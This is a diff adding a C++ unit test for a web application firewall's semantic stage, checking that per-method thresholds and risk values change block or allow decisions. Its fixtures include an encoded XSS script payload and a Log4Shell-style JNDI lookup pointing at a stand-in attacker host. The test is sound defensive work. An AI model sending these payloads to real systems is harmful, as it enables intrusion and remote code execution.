@@ -1,6 +1,7 @@
 // The semantic stage, the rule-engine stage and the decision at the end of Analyze.
 #include <gtest/gtest.h>
 
+#include <functional>
 #include <thread>
 
 #include "analyzers/sql/sql_parser_pool.h"
@@ -141,6 +142,50 @@ TEST(SemanticStage, RouteThresholdsFollowThePath) {
     auto r = h.Run(Get(c.uri));
     EXPECT_EQ(r.Action, c.wantAction) << c.name;
     EXPECT_EQ(h.config.semanticRouteIndependent, !c.routePolicy) << c.name;
+  }
+}
+
+// A project's per-method thresholds and risks apply to requests of that method, and only to the
+// analyzers it gave them; a risk of 0 is read as 1 by every analyzer, Java too.
+TEST(SemanticStage, MethodThresholdsAndRisksFollowTheMethod) {
+  const std::string script = "q=%3Cscript%3Ealert(1)%3C/script%3E";
+  const std::string jndi = "x=%24%7Bjndi%3Aldap%3A%2F%2Fevil.example%2Fa%7D";
+  struct Case {
+    const char* name;
+    std::function<void(engine::SemanticPoliciesConfig&)> policy;
+    std::string method, query;
+    std::string wantAction;
+    std::string wantCategory;  // of a block
+  };
+  const std::vector<Case> cases = {
+      {"xss raised for POST, a GET", [](auto& p) { p.XSS = engine::SemanticPolicyJSON{}; p.XSS->MethodThreshold["POST"] = {1000, 1000}; },
+       "GET", script, "block", "XSS"},
+      {"xss raised for POST, a POST", [](auto& p) { p.XSS = engine::SemanticPolicyJSON{}; p.XSS->MethodThreshold["POST"] = {1000, 1000}; },
+       "POST", script, "allow", ""},
+      {"xss POST risk far down, a POST", [](auto& p) { p.XSS = engine::SemanticPolicyJSON{}; p.XSS->MethodRisk["POST"] = 0.01; },
+       "POST", script, "allow", ""},
+      {"xss POST risk far down, a GET", [](auto& p) { p.XSS = engine::SemanticPolicyJSON{}; p.XSS->MethodRisk["POST"] = 0.01; },
+       "GET", script, "block", "XSS"},
+      {"another analyzer's method values leave xss alone",
+       [](auto& p) { p.SQL = engine::SemanticPolicyJSON{}; p.SQL->MethodThreshold["POST"] = {1000, 1000}; }, "POST",
+       script, "block", "XSS"},
+      {"java POST risk 0 reads as 1", [](auto& p) { p.Java = engine::SemanticPolicyJSON{}; p.Java->MethodRisk["POST"] = 0; },
+       "POST", jndi, "block", "Java"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Harness h;
+    engine::SemanticPoliciesConfig policies;
+    c.policy(policies);
+    h.config.SemanticPolicies = policies;
+    auto req = Get("/form?" + c.query);
+    req.Method = c.method;
+    auto r = h.Run(req);
+    EXPECT_EQ(r.Action, c.wantAction) << r.MatchDetail;
+    if (!c.wantCategory.empty()) {
+      EXPECT_EQ(r.Categories, std::vector<std::string>{c.wantCategory});
+    }
+    EXPECT_FALSE(h.config.semanticRouteIndependent);
   }
 }
 
